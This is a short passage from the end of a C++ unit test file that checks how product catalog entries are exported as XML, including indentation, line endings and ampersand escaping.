  EXPECT_EQ(ProductXmlBlock(r, two), "\t<product>\r\n\t\t<ref>R&amp;1</ref>\r\n\t</product>\r\n");
  EXPECT_EQ(XmlTagsPreview(two), "<catalog>\r\n    <product>\r\n        <ref></ref>\r\n    </product>\r\n</catalog>");
  two.Product.clear();
  EXPECT_EQ(ProductXmlBlock(r, two), "\t\t<ref>R&amp;1</ref>\r\n");
}

} // namespace test_ExportCatalogs
